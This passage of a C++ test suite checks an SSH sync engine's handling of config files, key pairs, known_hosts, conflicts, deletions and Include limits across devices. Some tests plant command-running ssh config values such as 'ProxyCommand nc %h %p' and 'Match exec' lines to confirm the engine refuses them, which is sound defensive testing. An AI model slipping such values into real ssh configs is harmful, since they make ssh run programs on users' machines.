  write_ssh(a, "notes", notes);
  write_ssh(a, "kt9", "Host kt9\n  User k\n");
  const std::string first = "Include notes\nInclude kt9\n\n" + test::kTwoHostConfig;
  write_ssh(a, "config", first);
  run_clean(a);
  run_clean(b);
  EXPECT_EQ(item_status(b, "config"), "conflict");
  EXPECT_EQ(read_ssh(b, "config"), test::kTwoHostConfig);
  EXPECT_EQ(read_ssh(b, "notes"), notes);
  EXPECT_EQ(read_ssh(b, "kt9"), key_here);
  EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["keysReadAsConfig"],
            ojson::array({"~/.ssh/kt9"}));

  // What the warning says, told by ssh itself: with the vault's version in place, every call
  // stops at the key's lines.
  test::TempDir scratch;
  std::filesystem::create_directories(scratch.path() / ".ssh");
  test::write_text(scratch.path() / ".ssh" / "config", first);
  test::write_text(scratch.path() / ".ssh" / "notes", notes);
  test::write_text(scratch.path() / ".ssh" / "kt9", key_here);
  const auto ssh = test::run_process(
      {"/usr/bin/ssh", "-G", "-F", (scratch.path() / ".ssh" / "config").string(), "web"},
      {{"HOME", scratch.path().string()}});
  EXPECT_NE(ssh.exit_code, 0);
  EXPECT_THAT(ssh.err, HasSubstr((scratch.path() / ".ssh" / "kt9").string() + ": line 1"));

  test::make_openssh_fixture(ssh_dir(a), "kt8", {.type = "ed25519"});
  ok(a, "sync_set_policy", {{"kind", "sshKey"}, {"name", "kt8"}, {"policy", "sync"}});
  write_ssh(a, "config", "Include notes\nInclude kt9\nInclude k?8\n\n" + test::kTwoHostConfig);
  run_clean(a);
  run_clean(b);
  EXPECT_EQ(item_status(b, "config"), "conflict");
  EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["keysReadAsConfig"],
            ojson::array({"~/.ssh/kt9", "~/.ssh/kt8"}));

  // A version that reaches config files alone warns of nothing.
  write_ssh(a, "config", "Include notes\n\n" + test::kTwoHostConfig);
  run_clean(a);
  run_clean(b);
  EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["keysReadAsConfig"], ojson::array());
}

// The user chose a version, and the writer holds it all the same: nothing is written, recorded
// or sent, and the conflict stays open.
TEST_F(ItemCommands, AChoiceTheWriterStillHoldsWritesNothingAndTheConflictStaysOpen) {
  const auto id = share_config(test::kTwoHostConfig);
  const std::string held = test::kTwoHostConfig + "\nHost gw\n  ProxyCommand nc %h %p\n";
  write_ssh(a, "config", held);
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(item_status(b, "config"), "conflict");
  b.engine->command_gate_hook = [](WriteGate& gate) { gate.approved.reset(); };
  const auto revision = fake_vault.item("", id)->at("revision");
  const auto record = read_state_file(b.sync_dir()).records.at(id).revision;
  const struct {
    const char* choice;
    std::string text;
  } cases[] = {{"remote", ""}, {"merged", held}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.choice);
    nlohmann::json args = {{"itemId", id}, {"choice", c.choice}, {"revision", shown(b, id)}};
    if (!c.text.empty()) args["text"] = c.text;
    EXPECT_EQ(failure(b, "sync_resolve", args),
              "invalidName: config: the version was not written: it makes ssh run programs on "
              "this PC (ProxyCommand)");
    EXPECT_EQ(read_ssh(b, "config"), test::kTwoHostConfig);
    EXPECT_EQ(fake_vault.item("", id)->at("revision"), revision);
    EXPECT_EQ(read_state_file(b.sync_dir()).records.at(id).revision, record);
    b.engine->with_state(
        [&](SyncEngineState& state) { EXPECT_TRUE(state.conflict_ids.contains(id)); });
    EXPECT_EQ(item_status(b, "config"), "conflict");
    EXPECT_THAT(log_of(b), Not(Contains("config: conflict resolved")));
  }
}

// What people do every day still reaches the other device on its own: a new plain Host block,
// a new key pair with its public half, a new config file the config includes, host keys
// recorded by connecting and the user's own known_hosts hashed by ssh-keygen.
TEST_F(ItemCommands, OrdinaryChangesStillSyncSilently) {
  share_config("Include conf.d/*\n\n" + test::kTwoHostConfig);
  const std::string config =
      "Include conf.d/*\n\n" + test::kTwoHostConfig + "\nHost new\n  HostName new.example.org\n";
  write_ssh(a, "config", config);
  write_ssh(a, "conf.d/work", "Host build\n  User ci\n  IdentityFile ~/.ssh/id_work\n");
  test::KeyParams params;
  params.type = "ed25519";
  test::make_openssh_fixture(ssh_dir(a), "id_work", params);
  ok(a, "sync_set_policy", {{"kind", "sshKey"}, {"name", "id_work"}, {"policy", "sync"}});
  const auto accepted = a.engine->app_data / "known_hosts";
  const auto host_key = ServerHostKey::from_base64("ssh-ed25519", test::kPublicKeyText.substr(12));
  append_known_host(accepted, "web.example.org", 22, host_key);
  append_known_host(accepted, "127.0.0.1", 2222, host_key);
  append_known_host(accepted, "nas", 22, host_key);
  const auto own = ssh_dir(a) / "known_hosts";
  test::write_text(own, "db.example.org,192.0.2.7 " + test::kPemRsaPublicText + "\n");
  const auto hashed = test::run_process({"/usr/bin/ssh-keygen", "-H", "-f", own.string()});
  ASSERT_EQ(hashed.exit_code, 0) << hashed.err;
  ASSERT_TRUE(test::read_text(own).starts_with("|1|"));
  run_clean(a);
  run_clean(b);
  EXPECT_EQ(read_ssh(b, "config"), config);
  EXPECT_EQ(read_ssh(b, "conf.d/work"), read_ssh(a, "conf.d/work"));
  EXPECT_EQ(read_ssh(b, "id_work"), read_ssh(a, "id_work"));
  EXPECT_EQ(read_ssh(b, "id_work.pub"), read_ssh(a, "id_work.pub"));
  // A's lines, the empty one connecting starts a new file with left out.
  std::string expected_hosts = test::read_text(accepted).substr(1) + test::read_text(own);
  EXPECT_EQ(test::read_text(b.engine->app_data / "known_hosts"), expected_hosts);
  for (const char* name : {"config", "conf.d/work", "id_work", "known_hosts"})
    EXPECT_EQ(item_status(b, name), "synced");
  for (const auto& line : log_of(b)) EXPECT_THAT(line, Not(HasSubstr("waits for your decision")));
}

TEST_F(ItemCommands, KeyPairsMadeApartShowLabelsOnlyAndEitherChoiceKeepsThemSynced) {
  test::KeyParams key;
  key.type = "ed25519";
  for (auto* device : {&a, &b}) {
    ensure_private_dir(ssh_dir(*device));
    for (const char* name : {"id_one", "id_two"}) {
      test::make_openssh_fixture(ssh_dir(*device), name, key);
      ok(*device, "sync_set_policy", {{"kind", "sshKey"}, {"name", name}, {"policy", "sync"}});
    }
  }
  const auto b_one_private = read_ssh(b, "id_one");
  const auto b_two_private = read_ssh(b, "id_two");
  const auto a_two_private = read_ssh(a, "id_two");
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(item_status(b, "id_one"), "conflict");

  const auto one = item_id("ssh_key", "id_one");
  const auto view = ok(b, "sync_conflict", {{"itemId", one}});
  EXPECT_EQ(view["kind"], "sshKey");
  EXPECT_TRUE(view["base"].is_null());
  for (auto* side : {&view["local"], &view["remote"]}) {
    const auto text = side->get<std::string>();
    EXPECT_THAT(text, HasSubstr(" SHA256:"));
    EXPECT_THAT(text, HasSubstr("\nssh-ed25519 AAAA"));
    EXPECT_THAT(text, Not(HasSubstr("PRIVATE")));
  }
  EXPECT_NE(view["local"], view["remote"]);
  EXPECT_EQ(
      failure(b, "sync_resolve",
              {{"itemId", one}, {"choice", "merged"}, {"text", "x"}, {"revision", shown(b, one)}}),
      "invalidName: invalid name: a key can only be resolved with one of its versions");

  ok(b, "sync_resolve", {{"itemId", one}, {"choice", "remote"}, {"revision", shown(b, one)}});
  EXPECT_EQ(read_ssh(b, "id_one"), read_ssh(a, "id_one"));
  EXPECT_EQ(read_ssh(b, "id_one.pub"), read_ssh(a, "id_one.pub"));
  EXPECT_THAT(backups(b), Contains(b_one_private));

  const auto two = item_id("ssh_key", "id_two");
  ok(b, "sync_resolve", {{"itemId", two}, {"choice", "local"}, {"revision", shown(b, two)}});
  EXPECT_EQ(read_ssh(b, "id_two"), b_two_private);
  run_clean(a);
  // A's own pair is never written over: the uploaded one waits for A's choice.
  EXPECT_EQ(read_ssh(a, "id_two"), a_two_private);
  EXPECT_EQ(item_status(a, "id_two"), "conflict");
  const auto policies = read_state_file(b.sync_dir()).policies;
  EXPECT_EQ(policies.at("ssh_key:id_one"), SyncPolicy::sync);
  EXPECT_EQ(policies.at("ssh_key:id_two"), SyncPolicy::sync);
}

TEST_F(ItemCommands, AnUploadLandingAfterThePullIsAConflictAndTheNextResolveSucceeds) {
  make_config_conflict();
  test::SyncTestDevice c{accounts, service, kDeviceC, "tablet"};
  c.unlock(vault);
  run_clean(c);
  write_ssh(c, "config", kCarolConfig);
  run_clean(c);

  // B's pull comes back empty, as if C's upload had landed just after it.
  const auto cursor = read_mirror(b.sync_dir(), vault.header.vault_id).cursor;
  service.script(
      "GET", kItemsPath,
      test::FakeResponse::json(
          200, {{"items", nlohmann::json::array()}, {"nextSeq", cursor}, {"hasMore", false}}));
  const auto state_path = b.sync_dir() / "state.json";
  const auto old = std::filesystem::file_time_type::clock::now() - std::chrono::hours(24);
  std::filesystem::last_write_time(state_path, old);
  const auto id = item_id("ssh_config", "config");
  const auto before = shown(b, id);
  EXPECT_EQ(failure(b, "sync_resolve", {{"itemId", id}, {"choice", "local"}, {"revision", before}}),
            "syncConflict: config was changed on another device");
  EXPECT_GT(std::filesystem::last_write_time(state_path), old);
  EXPECT_THAT(log_of(b), Not(Contains("config: conflict resolved")));

  // The vault has moved on from the version shown: nothing is sent until the user sees it.
  EXPECT_EQ(failure(b, "sync_resolve", {{"itemId", id}, {"choice", "local"}, {"revision", before}}),
            "syncConflict: config was changed on another device");
  EXPECT_EQ(fake_vault.item("", id)->at("revision"), 3);
  EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["remote"], kCarolConfig);
  ok(b, "sync_resolve", {{"itemId", id}, {"choice", "local"}, {"revision", shown(b, id)}});
  EXPECT_EQ(fake_vault.item("", id)->at("revision"), 4);
  run_clean(a);
  EXPECT_EQ(read_ssh(a, "config"), kBobConfig);
}

TEST_F(ItemCommands, MissingItemsAreDeletedEverywhereRestoredOrUploadedAgain) {
  write_ssh(a, "config", "Include conf.d/*\n");
  write_ssh(b, "config", "Include conf.d/*\n");
  write_ssh(a, "conf.d/work", "Host build\n  User ci\n");
  run_clean(a);
  run_clean(b);
  const auto work = item_id("ssh_config", "conf.d/work");
  const auto path = std::string(kItemsPath) + "/" + work;
  EXPECT_EQ(failure(a, "sync_missing", {{"itemId", work}, {"action", "restore"}}),
            "other: conf.d/work is not missing anywhere");

  ok(a, "sync_missing", {{"itemId", work}, {"action", "deleteEverywhere"}});
  EXPECT_FALSE(std::filesystem::exists(ssh_dir(a) / "conf.d/work"));
  EXPECT_THAT(backups(a), Contains("Host build\n  User ci\n"));
  EXPECT_EQ(fake_vault.item("", work)->at("deleted"), true);
  EXPECT_FALSE(read_state_file(a.sync_dir()).records.contains(work));
  EXPECT_THAT(log_of(a), Contains("conf.d/work: deleted on every device"));

  run_clean(b);
  EXPECT_EQ(item_status(b, "conf.d/work"), "deletedElsewhere");
  EXPECT_EQ(read_ssh(b, "conf.d/work"), "Host build\n  User ci\n");
  ok(b, "sync_missing", {{"itemId", work}, {"action", "restore"}});
  EXPECT_THAT(log_of(b), Contains("conf.d/work: syncing again"));
  EXPECT_EQ(fake_vault.item("", work)->at("revision"), 3);
  run_clean(a);
  EXPECT_EQ(read_ssh(a, "conf.d/work"), "Host build\n  User ci\n");

  // Removed by hand: missing here until restored from the service.
  std::filesystem::remove(ssh_dir(b) / "conf.d/work");
  EXPECT_EQ(item_status(b, "conf.d/work"), "missingLocal");
  const auto view = ok(b, "sync_conflict", {{"itemId", work}});
  EXPECT_EQ(view["local"], "");
  const auto events = state_events(b);
  const auto status = ok(b, "sync_missing", {{"itemId", work}, {"action", "restore"}});
  EXPECT_EQ(status_in(status, "conf.d/work"), "synced");
  EXPECT_EQ(state_events(b), events + 1);
  EXPECT_EQ(read_ssh(b, "conf.d/work"), "Host build\n  User ci\n");
  EXPECT_THAT(log_of(b), Contains("conf.d/work: restored"));
  EXPECT_EQ(read_state_file(b.sync_dir()).records.at(work).revision, 3);

  // Only on this PC, and an id nothing names.
  write_ssh(b, "conf.d/local", "Host here\n");
  const auto local_only = item_id("ssh_config", "conf.d/local");
  EXPECT_EQ(failure(b, "sync_conflict", {{"itemId", local_only}}),
            "other: no sync item " + local_only);
  ok(b, "sync_missing", {{"itemId", local_only}, {"action", "restore"}});
  EXPECT_EQ(fake_vault.item("", local_only)->at("revision"), 1);
  const std::string unknown = "00000000-0000-4000-8000-000000000000";
  for (const char* command : {"sync_conflict", "sync_missing"}) {
    EXPECT_EQ(failure(b, command, {{"itemId", unknown}, {"action", "stopSyncing"}}),
              "other: no sync item " + unknown);
  }
  EXPECT_EQ(requests("DELETE", path), 1u);
}

TEST_F(ItemCommands, DeletingATombstoneTouchesOnlyThisPcAndRevokedRegistersOnce) {
  write_ssh(a, "config", "Include conf.d/*\n");
  write_ssh(b, "config", "Include conf.d/*\n");
  write_ssh(a, "conf.d/work", "Host build\n");
  write_ssh(a, "conf.d/home", "Host nas\n");
  run_clean(a);
  run_clean(b);
  const auto work = item_id("ssh_config", "conf.d/work");
  const auto home = item_id("ssh_config", "conf.d/home");
  ok(a, "sync_missing", {{"itemId", work}, {"action", "deleteEverywhere"}});

  ok(b, "sync_missing", {{"itemId", work}, {"action", "deleteEverywhere"}});
  EXPECT_EQ(requests("DELETE", std::string(kItemsPath) + "/" + work), 1u);
  EXPECT_FALSE(std::filesystem::exists(ssh_dir(b) / "conf.d/work"));
  EXPECT_FALSE(read_state_file(b.sync_dir()).records.contains(work));

  const auto home_path = std::string(kItemsPath) + "/" + home;
  const auto revoked = test::FakeResponse::error(403, "DEVICE_REVOKED", "this device was revoked");
  const auto registrations = requests("POST", std::string(kDevicesPath));
  service.script("DELETE", home_path, revoked);
  ok(b, "sync_missing", {{"itemId", home}, {"action", "deleteEverywhere"}});
  EXPECT_EQ(requests("DELETE", home_path), 2u);
  EXPECT_EQ(requests("POST", std::string(kDevicesPath)), registrations + 1);
  EXPECT_EQ(fake_vault.item("", home)->at("deleted"), true);

  // Revoked again after registering: the second answer is the outcome, nothing deleted here.
  write_ssh(a, "conf.d/spare", "Host spare\n");
  run_clean(a);
  const auto spare = item_id("ssh_config", "conf.d/spare");
  run_clean(b);
  service.script("DELETE", std::string(kItemsPath) + "/" + spare, revoked, 2);
  EXPECT_EQ(failure(b, "sync_missing", {{"itemId", spare}, {"action", "deleteEverywhere"}}),
            "revoked: this device was revoked");
  EXPECT_EQ(read_ssh(b, "conf.d/spare"), "Host spare\n");
}

TEST_F(ItemCommands, StopSyncingKeepsTheServiceCopyAndLaterChangesStayHere) {
  test::write_text(a.engine->app_data / "known_hosts", test::known_host("web") + "\n");
  run_clean(a);
  const auto id = item_id("known_hosts", "known_hosts");
  const auto revision = fake_vault.item("", id)->at("revision");
  ok(a, "sync_missing", {{"itemId", id}, {"action", "stopSyncing"}});
  const auto state = read_state_file(a.sync_dir());
  EXPECT_EQ(state.policies.at("known_hosts:known_hosts"), SyncPolicy::thisPcOnly);
  EXPECT_FALSE(state.records.contains(id));
  EXPECT_THAT(log_of(a), Contains("known_hosts: no longer synced"));

  test::write_text(a.engine->app_data / "known_hosts",
                   test::known_host("web") + "\n" + test::known_host("db") + "\n");
  run_clean(a);
  EXPECT_EQ(fake_vault.item("", id)->at("revision"), revision);
  EXPECT_EQ(fake_vault.item("", id)->at("deleted"), false);
}

TEST_F(ItemCommands, BadMergedJsonChangesNothing) {
  snippets_store(a.engine->app_data).replace({{"s1", "Disk", "df -h", "", {"web"}, 1700000000002}});
  run_clean(a);
  run_clean(b);
  const auto id = item_id("snippets", "snippets");
  const auto store = b.engine->app_data / "snippets.json";
  const auto before = test::read_text(store);
  const auto state_before = test::read_text(b.sync_dir() / "state.json");
  for (const auto& [text, message] : std::vector<std::pair<nlohmann::json, std::string>>{
           {nullptr, "the merged text is not valid JSON"},
           {"{\"snippets\": [", "the merged text is not valid JSON"},
           {"[1]", "the merged text must be a JSON object"}}) {
    EXPECT_EQ(
        failure(b, "sync_resolve",
                {{"itemId", id}, {"choice", "merged"}, {"text", text}, {"revision", shown(b, id)}}),
        "invalidName: invalid name: " + message);
  }
  EXPECT_EQ(test::read_text(store), before);
  EXPECT_EQ(test::read_text(b.sync_dir() / "state.json"), state_before);
}

TEST_F(ItemCommands, SettingsCommandsStoreTheirValueWakeAndSendOneEvent) {
  // The name is checked before the run lock: this answers while a run holds it.
  {
    auto locking = b.engine->run_lock.lock();
    auto guard = block_on(std::move(locking));
    EXPECT_EQ(failure(b, "sync_set_policy",
                      {{"kind", "knownHosts"}, {"name", "hosts"}, {"policy", "sync"}}),
              "invalidName: invalid name: known_hosts: hosts");
  }
  wakes(b);
  const auto events = state_events(b);
  const auto status =
      ok(b, "sync_set_policy", {{"kind", "sshKey"}, {"name", "id_ed25519"}, {"policy", "ask"}});
  EXPECT_EQ(status["status"], "idle");
  ok(b, "sync_set_policy", {{"kind", "sshConfig"}, {"name", "config"}, {"policy", "sync"}});
  const auto state = read_state_file(b.sync_dir());
  EXPECT_EQ(state.policies.at("ssh_key:id_ed25519"), SyncPolicy::ask);
  EXPECT_EQ(state.policies.at("ssh_config:config"), SyncPolicy::sync);
  EXPECT_THAT(wakes(b), ElementsAre(WakeReason::localChange, WakeReason::localChange));
  EXPECT_EQ(state_events(b), events + 2);

  const auto off = ok(b, "sync_set_auto", {{"enabled", false}});
  EXPECT_EQ(off["autoSync"], false);
  EXPECT_FALSE(read_state_file(b.sync_dir()).auto_sync);
  EXPECT_THAT(wakes(b), IsEmpty());
  EXPECT_EQ(state_events(b), events + 3);
  ok(b, "sync_set_auto", {{"enabled", true}});
  EXPECT_THAT(wakes(b), ElementsAre(WakeReason::localChange));
  EXPECT_TRUE(read_state_file(b.sync_dir()).auto_sync);
}

TEST_F(ItemCommands, TurningAutomaticSyncOnBringsTheNextAutomaticRun) {
  using namespace std::chrono_literals;
  auto clock = std::make_shared<test::FakeTaskClock>();
  test::SyncTestDevice device{
      accounts, service, kDeviceC, "tablet",
      SyncTaskOptions{.clock = clock, .start_task = false, .watch_folders = false}};
  device.unlock(vault);
  ok(device, "sync_set_auto", {{"enabled", false}});
  start_sync_task(device.runtime);
  ASSERT_TRUE(clock->wait_for_timer(300s)) << clock->armed();
  const auto runs = requests("GET", std::string(kVaultPath));

  ok(device, "sync_set_auto", {{"enabled", true}});
  ASSERT_TRUE(clock->wait_for_timer(3s)) << "the wake's settle time; " << clock->armed();
  clock->advance(3s);
  ASSERT_TRUE(clock->wait_for_timer(300s)) << clock->armed();
  EXPECT_EQ(requests("GET", std::string(kVaultPath)), runs + 1);
}

TEST_F(ItemCommands, SettingsNeedNoVaultButASignedInUser) {
  test::SyncTestDevice fresh{accounts, service, kDeviceC, "tablet"};
  // Signed in, no vault yet: the switch is stored and the status says so.
  const auto status = ok(fresh, "sync_set_auto", {{"enabled", false}});
  EXPECT_EQ(status["status"], "noVault");
  EXPECT_FALSE(status["autoSync"].get<bool>());

  fresh.api->with_account([](AccountFile& account, const auto&) { account.user.reset(); });
  std::filesystem::remove(fresh.sync_dir() / "state.json");
  for (const auto& [command, args] : std::vector<std::pair<std::string, nlohmann::json>>{
           {"sync_set_auto", {{"enabled", true}}},
           {"sync_set_policy", {{"kind", "sshConfig"}, {"name", "config"}, {"policy", "ask"}}}}) {
    EXPECT_EQ(failure(fresh, command, args), "notSignedIn: not signed in to Ternwick");
  }
  EXPECT_FALSE(std::filesystem::exists(fresh.sync_dir() / "state.json"));
}

// What one command reads of where this PC's Include lines reach: once, and only when it weighs a
// key pair or known_hosts (a sync_now with nothing to write reads nothing of it); a command that
// writes a config file may read it once more, since what ssh reads may have changed.
TEST_F(ItemCommands, EachCommandReadsTheIncludeReachOnce) {
  share_config("Include notes\n\n" + test::kTwoHostConfig);
  const SyncDocument key{{"private", test::kPrivateKeyText}, {"public", test::kPublicKeyText}};
  send("ssh_key", "kept", key);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "kept"), test::kPrivateKeyText);
  std::filesystem::remove(ssh_dir(b) / "kept");
  std::filesystem::remove(ssh_dir(b) / "kept.pub");

  const auto notes = item_id("ssh_key", "notes");
  std::uint64_t revision = 0;
  const struct {
    const char* label;
    std::function<void()> before;
    std::function<void()> command;
    std::uint64_t least;
    std::uint64_t most;
  } steps[] = {
      {"sync_now receiving a key pair", [&] { send("ssh_key", "id_in", key); },
       [&] { ok(b, "sync_now", {}); }, 1, 1},
      {"sync_now with nothing to write", [] {}, [&] { ok(b, "sync_now", {}); }, 0, 0},
      // A config version that the key in its place refuses changes nothing here: one reading
      // serves every such refusal.
      {"sync_now receiving config versions that keys in their places refuse",
       [&] {
         for (const std::string name : {"held_1", "held_2", "held_3"}) {
           write_ssh(b, name, test::kPrivateKeyText);
           send("ssh_config", name, SyncDocument{{"text", "Host " + name + "\n"}});
         }
       },
       [&] { ok(b, "sync_now", {}); }, 1, 1},
      {"sync_now receiving known_hosts",
       [&] {
         test::write_text(a.engine->app_data / "known_hosts", test::known_host("web") + "\n");
         run_clean(a);
       },
       [&] { ok(b, "sync_now", {}); }, 1, 1},
      {"sync_now receiving a config file and a key pair",
       [&] {
         send("ssh_config", "extra", {{"text", "Host extra\n"}});
         send("ssh_key", "id_more", key);
       },
       [&] { ok(b, "sync_now", {}); }, 1, 2},
      {"sync_now receiving a key pair it holds", [&] { send("ssh_key", "notes", key); },
       [&] { ok(b, "sync_now", {}); }, 1, 1},
      {"sync_conflict of the held key pair", [] {},
       [&] {
         ok(b, "sync_conflict", {{"itemId", notes}});
       },
       1, 1},
      // The choice the user made in view of the hold is written without weighing it again.
      {"sync_resolve taking it", [&] { revision = shown(b, notes); },
       [&] {
         ok(b, "sync_resolve", {{"itemId", notes}, {"choice", "remote"}, {"revision", revision}});
       },
       0, 1},
      {"sync_missing restoring a key pair", [] {},
       [&] {
         ok(b, "sync_missing", {{"itemId", item_id("ssh_key", "kept")}, {"action", "restore"}});
       },
       1, 1},
  };
  for (const auto& step : steps) {
    SCOPED_TRACE(step.label);
    step.before();
    const auto before = config_reach_readings();
    step.command();
    const auto read = config_reach_readings() - before;
    EXPECT_GE(read, step.least);
    EXPECT_LE(read, step.most);
  }
  EXPECT_EQ(read_ssh(b, "id_in"), test::kPrivateKeyText);
  EXPECT_EQ(read_ssh(b, "id_more"), test::kPrivateKeyText);
  EXPECT_EQ(read_ssh(b, "notes"), test::kPrivateKeyText);
  EXPECT_EQ(read_ssh(b, "kept"), test::kPrivateKeyText);
}

void write_repeated(const std::filesystem::path& path, const std::string& head, char fill,
                    std::size_t bytes) {
  std::ofstream out(path, std::ios::binary);
  out << head;
  const std::string chunk(1024 * 1024, fill);
  for (std::size_t written = 0; written < bytes; written += chunk.size()) out << chunk;
}

// The shapes of this PC's config that once swamped the reach: one Include path on every line of
// a 1 MiB config, matching many files; a wildcard matching more files than the reach follows; an
// included file on one long line. A key pair arriving is weighed against each: written where the
// reach was read whole, held with the reason where it went past its bounds. (What each costs is
// measured by the sync reach benchmark.)
TEST_F(ItemCommands, SyncNowOnLargeReachesWritesOrHoldsWithTheReason) {
  const SyncDocument key{{"private", test::kPrivateKeyText}, {"public", test::kPublicKeyText}};
  const auto ssh = ssh_dir(b);
  ensure_private_dir(ssh);
  std::string repeated;
  while (repeated.size() < 1024 * 1024) repeated += "Include q*\n";
  const auto held_by = [](const std::string& why) {
    return ": the version from another device waits for your decision: ssh on this PC reads "
           "configuration files that could not be read here (" +
           why + ")";
  };
  const struct {
    const char* label;
    std::function<void()> make;
    std::string held;
  } cases[] = {
      {"1 MiB of Include q* matching 20 files",
       [&] {
         for (int i = 0; i < 20; ++i) test::write_text(ssh / ("q" + std::to_string(i)), "Host q\n");
         test::write_text(ssh / "config", repeated);
       },
       ""},
      {"1 MiB of Include q* matching 50 files",
       [&] {
         for (int i = 20; i < 50; ++i)
           test::write_text(ssh / ("q" + std::to_string(i)), "Host q\n");
       },
       ""},
      {"a wildcard matching 2,000 files",
       [&] {
         std::filesystem::create_directories(ssh / "many");
         for (int i = 0; i < 2000; ++i)
           test::write_text(ssh / "many" / std::to_string(i), "Host m\n");
         test::write_text(ssh / "config", "Include many/*\n");
       },
       "~/.ssh/config: Include paths that match more than 1024 files"},
      {"an included file of 4 MiB without a line feed",
       [&] {
         test::write_text(ssh / "config", "Include big\n");
         write_repeated(ssh / "big", "", 'x', 4 * 1024 * 1024);
       },
       ""},
      {"an included file of 4 MiB whose one line is an Include line",
       [&] { write_repeated(ssh / "big", "Include q", 'x', 4 * 1024 * 1024); },
       "~/.ssh/big: a line longer than 256 KiB"},
  };
  int made = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    c.make();
    const std::string name = "id_reach" + std::to_string(++made);
    send("ssh_key", name, key);
    ok(b, "sync_now", {});
    if (!c.held.empty()) {
      EXPECT_FALSE(std::filesystem::exists(ssh / name));
      EXPECT_THAT(log_of(b), Contains(name + held_by(c.held)));
    } else {
      EXPECT_EQ(read_ssh(b, name), test::kPrivateKeyText);
    }
  }
}

TEST(ItemCommandTexts, DocumentTextsByKind) {
  SyncDocument key = {{"algorithm", "ED25519"},
                      {"fingerprint", "SHA256:abc"},
                      {"comment", "me"},
                      {"public", "ssh-ed25519 AAAA me\n"},
                      {"private", "SECRET"}};
  EXPECT_EQ(document_text(ItemKind::sshKey, key), "ED25519 SHA256:abc me\nssh-ed25519 AAAA me\n");
  EXPECT_EQ(document_text(ItemKind::sshKey, SyncDocument::object()), "  \n");
  EXPECT_EQ(document_text(ItemKind::knownHosts, {{"lines", SyncDocument::array()}}), "\n");
  EXPECT_EQ(document_text(ItemKind::knownHosts, {{"lines", {"a", "b"}}}), "a\nb\n");
  EXPECT_EQ(document_text(ItemKind::sshConfig, {{"text", 5}}), "");
  const SyncDocument settings = {{"fontSize", 13.0}, {"a", {{"z", 1}, {"b", "x"}}}};
  EXPECT_EQ(document_text(ItemKind::appSettings, settings),
            "{\n  \"a\": {\n    \"b\": \"x\",\n    \"z\": 1\n  },\n  \"fontSize\": 13.0\n}");
}

TEST(ItemCommandTexts, MergedTextsBecomeCheckedDocuments) {
  const auto a = test::known_host("a");
  const auto b = test::known_host("b");
  EXPECT_EQ(check_resolution(ItemKind::knownHosts, "known_hosts",
                             a + "\r\n# comment\n\n  " + a + "  \n" + b),
            SyncDocument({{"lines", {a, b}}}));
  // Entries typed with other spacing are taken in their sync form.
  EXPECT_EQ(check_resolution(ItemKind::knownHosts, "known_hosts",
                             "fe80::1%eth0\t" + test::kPublicKeyText + "  by  hand\n"),
            SyncDocument({{"lines", {test::known_host("fe80::1%eth0") + " by hand"}}}));
  EXPECT_EQ(check_resolution(ItemKind::sshConfig, "config", "\xEF\xBB\xBFHost x\r\n  User y\r\n"),
            SyncDocument({{"text", "Host x\n  User y\n"}}));
  EXPECT_EQ(check_resolution(ItemKind::sshConfig, "config", ""), SyncDocument({{"text", ""}}));
  const auto failure = [](ItemKind kind, const char* name, const char* text) {
    try {
      check_resolution(kind, name, text);
    } catch (const AppError& error) {
      return std::string(error.kind()) + ": " + error.message();
    }
    return std::string("accepted");
  };
  EXPECT_EQ(failure(ItemKind::snippets, "snippets", "\xEF\xBB\xBF[]"),
            "invalidName: invalid name: the merged text must be a JSON object");
  EXPECT_EQ(failure(ItemKind::hostMeta, "hosts", "{"),
            "invalidName: invalid name: the merged text is not valid JSON");
  EXPECT_THAT(failure(ItemKind::snippets, "snippets", "{\"snippets\": 5}"),
              HasSubstr("invalidName"));
  // A line the user typed that is no entry would be config text once an Include reaches it:
  // the refusal names the line as the text numbers it.
  EXPECT_EQ(
      failure(ItemKind::knownHosts, "known_hosts", (a + "\n# note\n\nMatch exec \"true\"").c_str()),
      "invalidName: known_hosts: line 4 is no known_hosts entry: Match exec \"true\"");
  EXPECT_EQ(failure(ItemKind::knownHosts, "known_hosts", test::known_host("tunnel").c_str()),
            "invalidName: known_hosts: line 1 starts with a word a config reader could take for a "
            "keyword: " +
                json_excerpt(test::known_host("tunnel")));
}

}  // namespace
}  // namespace pel
